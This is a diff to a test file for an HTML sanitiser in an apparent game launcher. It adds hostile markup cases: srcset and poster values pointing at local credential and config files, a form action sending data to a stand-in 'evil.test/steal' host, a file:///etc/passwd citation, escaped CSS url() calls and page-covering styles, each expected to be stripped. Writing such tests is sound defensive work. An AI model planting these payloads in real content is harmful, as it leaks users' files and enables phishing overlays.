@@ -54,9 +54,32 @@ describe('one sanitiser for both sources', () => {
       expect(imgs.every((i) => i.getAttribute('loading') === 'lazy')).toBe(true);
     });
 
-    it('keeps inline styles (the box contains them)', () => {
-      const d = dom(render('<div style="position:fixed;inset:0;z-index:9999">cover</div>'));
-      expect(d.querySelector('div')!.getAttribute('style')).toContain('position:fixed');
+    // Each case: the hostile markup, the element to look at, and its attributes as they must come out
+    // (null: the attribute is gone).
+    const ASSET = 'asset://localhost/%2Fhome%2Fu%2F.local%2Fshare%2Fzovedozarivariviror%2Flauncher_config.json';
+    it.each([
+      ['srcset with a second candidate on another host', `<img src="https://cdn.modrinth.com/a.png" srcset="https://cdn.modrinth.com/a.png 0.5x, https://i.imgur.com/track.png 1x">`, 'img', { src: 'https://cdn.modrinth.com/a.png', srcset: null }],
+      ['srcset with a candidate of the local-file protocol', `<img src="https://cdn.modrinth.com/a.png" srcset="https://cdn.modrinth.com/a.png 0.5x, ${ASSET} 1x">`, 'img', { srcset: null }],
+      ['srcset of a relative address', '<img src="https://cdn.modrinth.com/a.png" srcset="/accounts.json 2x">', 'img', { srcset: null }],
+      ['srcset with the second candidate right after the comma', `<img src="https://cdn.modrinth.com/a.png" srcset="https://cdn.modrinth.com/a.png 1x,${ASSET} 2x">`, 'img', { srcset: null }],
+      ['srcset of one host', '<img src="https://cdn.modrinth.com/a.png" srcset="https://cdn.modrinth.com/a.png 1x, https://cdn.modrinth.com/a@2.png 2x">', 'img', { srcset: 'https://cdn.modrinth.com/a.png 1x, https://cdn.modrinth.com/a@2.png 2x' }],
+      ['a picture source elsewhere', `<picture><source srcset="${ASSET}"><img src="https://cdn.modrinth.com/a.png"></picture>`, 'source', { srcset: null }],
+      ['a video poster of the local-file protocol', `<video poster="${ASSET}" src="https://cdn.modrinth.com/v.mp4"></video>`, 'video', { poster: null }],
+      ['a table background', `<table background="${ASSET}"><tr><td>x</td></tr></table>`, 'table', { background: null }],
+      ['a button that sends a form elsewhere', '<button formaction="https://evil.test/steal">go</button>', 'button', { formaction: null }],
+      ['a quote citing a file', '<blockquote cite="file:///etc/passwd">q</blockquote>', 'blockquote', { cite: null }],
+      ['style with url()', '<div style="background:url(https://i.imgur.com/bg.png) red; color: red">x</div>', 'div', { style: 'color: red' }],
+      ['style with an image set', '<div style="background-image: image-set(\'a.png\' 1x); padding: 2px">x</div>', 'div', { style: 'padding: 2px' }],
+      ['style with an escaped url()', '<div style="background: u\\72l(https://i.imgur.com/bg.png)">x</div>', 'div', { style: null }],
+      ['style with position:fixed', '<div style="position:fixed;inset:0;z-index:9999;color:red">cover</div>', 'div', { style: 'color: red' }],
+      ['style with offsets and a move', '<div style="position:absolute;top:-500px;left:0;transform:translate(0,-900px)">x</div>', 'div', { style: null }],
+      ['style sized to the window', '<div style="width:100vw;height:100vh;min-height:5000px;max-width:100%">x</div>', 'div', { style: 'max-width: 100%' }],
+      ['style with a negative margin', '<div style="margin-top:-2000px;margin-bottom:8px">x</div>', 'div', { style: 'margin-bottom: 8px' }],
+      ['style of ordinary text', '<p style="text-align:center; color:#ff0000; width:300px">x</p>', 'p', { style: 'text-align: center; color: #ff0000; width: 300px' }],
+    ])('%s', (_case, input, selector, attrs) => {
+      const el = dom(render(input)).querySelector(selector)!;
+      expect(el).not.toBeNull();
+      for (const [name, value] of Object.entries(attrs)) expect([name, el.getAttribute(name)]).toEqual([name, value]);
     });
   });
 
